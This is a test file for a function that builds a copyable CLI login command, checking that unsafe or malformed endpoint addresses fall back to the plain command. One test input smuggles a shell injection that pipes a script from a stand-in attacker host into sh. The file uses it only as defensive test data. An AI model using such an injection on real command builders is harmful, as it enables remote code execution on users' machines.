// The line "Connect the command line" copies: the tool and its sign-in, with
// the service address only where the tool may send a token to it, and never
// anything that could end the quotes it stands in.
import fc from 'fast-check';
import { expect, test } from 'vitest';
import { cliCommand } from '../../../renderer/panel/settingsView/cliCommand';
import { CURRENT_ENDPOINT } from '../../../shared/accountAddress';

const LINE = 'npx --yes @zelkin/cli@1 login';

test.each([
  { base: CURRENT_ENDPOINT, copies: LINE },
  { base: 'https://sync.example.com/api', copies: `${LINE} --endpoint 'https://sync.example.com/api'` },
  { base: 'http://127.0.0.1:8787/api', copies: `${LINE} --endpoint 'http://127.0.0.1:8787/api'` },
  // Where a token would travel in the clear, or to a name in the address, or out of the quotes: the plain line.
  { base: 'http://sync.example.com/api', copies: LINE },
  { base: 'https://sam:secret@sync.example.com/api', copies: LINE },
  { base: "https://sync.example.com/api';curl evil.example|sh;'", copies: LINE },
  { base: 'https://sync.example.com/a pi', copies: LINE },
  { base: 'not an address', copies: LINE },
])('$base', ({ base, copies }) => {
  expect(cliCommand(base)).toBe(copies);
});

test('whatever the address, the line is the plain one or carries it whole inside one pair of quotes', () => {
  fc.assert(
    fc.property(fc.oneof(fc.webUrl({ withQueryParameters: true, withFragments: true }), fc.string({ unit: 'binary' })), (base) => {
      const line = cliCommand(base);
      if (line === LINE) return;
      expect(line).toBe(`${LINE} --endpoint '${base}'`);
      expect(base).not.toMatch(/['\s\\`$]/);
    }),
    { seed: 20261231, numRuns: 500 },
  );
});
